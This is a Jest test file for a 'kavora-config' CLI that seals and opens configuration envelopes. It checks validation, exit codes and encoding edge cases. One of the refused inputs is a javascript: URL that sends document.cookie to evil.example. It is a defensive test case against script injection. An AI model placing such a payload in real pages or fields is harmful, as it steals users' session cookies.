import { encodeUtf8 } from '../../src/config/utf8';
import { TEST_DOCUMENT } from '../../src/testing/configDocument';
import { main, type Io } from './main';

const KEY = 'cli-test-key-0123456789abcdefghi';
const IV = 'cli-test-iv-0123';
const env = { KAVORA_ENVELOPE_KEY: KEY, KAVORA_ENVELOPE_IV: IV };
const doc = TEST_DOCUMENT;

async function run(argv: string[], files: Record<string, string>, over: Record<string, string | undefined> = env) {
  let out = '';
  let err = '';
  const io: Io = {
    stdout: { write: (s: string) => (out += s) },
    stderr: { write: (s: string) => (err += s) },
    env: over,
    readFile: (p) => {
      if (!(p in files)) throw new Error(`no file ${p}`);
      return encodeUtf8(files[p]);
    },
  };
  const code = await main(argv, io);
  return { code, out, err };
}

describe('kavora-config seal and open', () => {
  it('round-trips a Persian document exactly, with fresh fillers each time', async () => {
    const text = JSON.stringify(doc);
    const a = await run(['seal', 'doc.json'], { 'doc.json': text + '\n' });
    const b = await run(['seal', 'doc.json'], { 'doc.json': text });
    expect(a.code).toBe(0);
    expect(a.out).not.toBe(b.out);
    expect(a.out).not.toMatch(/\s/);
    const opened = await run(['open', 'env'], { env: a.out });
    expect(opened).toEqual({ code: 0, out: text, err: '' });
  });

  it.each([
    ['a missing key', { ...doc, telegram: undefined }, /missing key "telegram"/],
    ['a non-string key', { ...doc, version_code: 4 }, /"version_code" is not a string/],
    ['a version that is not a decimal integer', { ...doc, version_code: 'v5' }, /not a decimal integer/],
    ['an array', [doc], /not a JSON object/],
    [
      'a script as the site',
      { ...doc, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" },
      /url "javascript:.*is not an absolute http\(s\) URL/,
    ],
    [
      'a site whose host label no name server could look up',
      { ...doc, url: `https://xn--${'b'.repeat(130_000)}.test/` },
      /host label "xn--b+…" is longer than 63 characters/,
    ],
    [
      'an http site for a release build',
      { ...doc, url: 'http://kavora.example/' },
      /url "http:\/\/kavora.example\/" is not https/,
    ],
  ])('refuses to seal %s', async (_n, value, message) => {
    const r = await run(['seal', 'd'], { d: JSON.stringify(value) });
    // 65: the input was refused.
    expect(r.code).toBe(65);
    expect(r.err).toMatch(message);
    expect(r.out).toBe('');
  });

  it.each([
    ['no key', { KAVORA_ENVELOPE_IV: IV }, /KAVORA_ENVELOPE_KEY is not set/],
    ['a short key', { KAVORA_ENVELOPE_KEY: 'short', KAVORA_ENVELOPE_IV: IV }, /KAVORA_ENVELOPE_KEY must be 32/],
    ['a long vector', { KAVORA_ENVELOPE_KEY: KEY, KAVORA_ENVELOPE_IV: IV + 'x' }, /KAVORA_ENVELOPE_IV must be 16/],
  ])('reports %s in one line, without a stack or the key', async (_n, e, message) => {
    const r = await run(['seal', 'd'], { d: JSON.stringify(doc) }, e);
    // 78: the setup is wrong, not the input.
    expect(r.code).toBe(78);
    expect(r.err).toMatch(message);
    expect(r.err.trim().split('\n')).toHaveLength(1);
    expect(r.err).not.toContain(KEY);
  });

  it('names the layer an envelope fails at', async () => {
    const sealed = (await run(['seal', 'd'], { d: JSON.stringify(doc) })).out;
    const cases: [string, RegExp][] = [
      ['tiny', /shorter than 31/],
      [sealed.slice(0, 50) + '\n' + sealed.slice(50), /outer Base64/],
    ];
    for (const [body, message] of cases) {
      const r = await run(['open', 'e'], { e: body });
      expect(r.code).toBe(65);
      expect(r.err).toMatch(message);
    }
    const wrongKey = await run(['open', 'e'], { e: sealed }, { ...env, KAVORA_ENVELOPE_KEY: 'x'.repeat(32) });
    expect(wrongKey.code === 65 ? wrongKey.err : 'garbled').toMatch(/AES-256-CBC|garbled/);
  });

  it('prints help and refuses unknown commands', async () => {
    expect((await run(['--help'], {})).out).toMatch(/kavora-config seal FILE.json/);
    expect((await run(['frobnicate'], {})).code).toBe(64);
    expect((await run([], {})).code).toBe(64);
    expect((await run(['seal'], {})).code).toBe(64);
    expect((await run(['open', 'missing'], {})).code).toBe(66);
    expect((await run(['--help'], {})).out).toMatch(/64 a usage error/);
  });

  it('treats a byte-order mark the same on both sides: seal drops it, open drops it and says so', async () => {
    const sealed = (await run(['seal', 'd'], { d: '\ufeff' + JSON.stringify(doc) })).out;
    const opened = await run(['open', 'e'], { e: '\ufeff' + sealed });
    expect(opened).toMatchObject({ code: 0, out: JSON.stringify(doc) });
    expect(opened.err).toMatch(/starts with a byte-order mark, dropped here; the app would not unwrap it/);
    expect((await run(['open', 'e'], { e: sealed })).err).toBe('');
  });

  it('refuses to open a file larger than a mirror body may be, with a clear message', async () => {
    const r = await run(['open', 'big'], { big: 'x'.repeat(1024 * 1024 + 1) });
    expect(r.code).toBe(65);
    expect(r.err).toMatch(/big is 1048577 bytes; open reads at most 1048576 bytes .* so it was not opened/);
  });
});
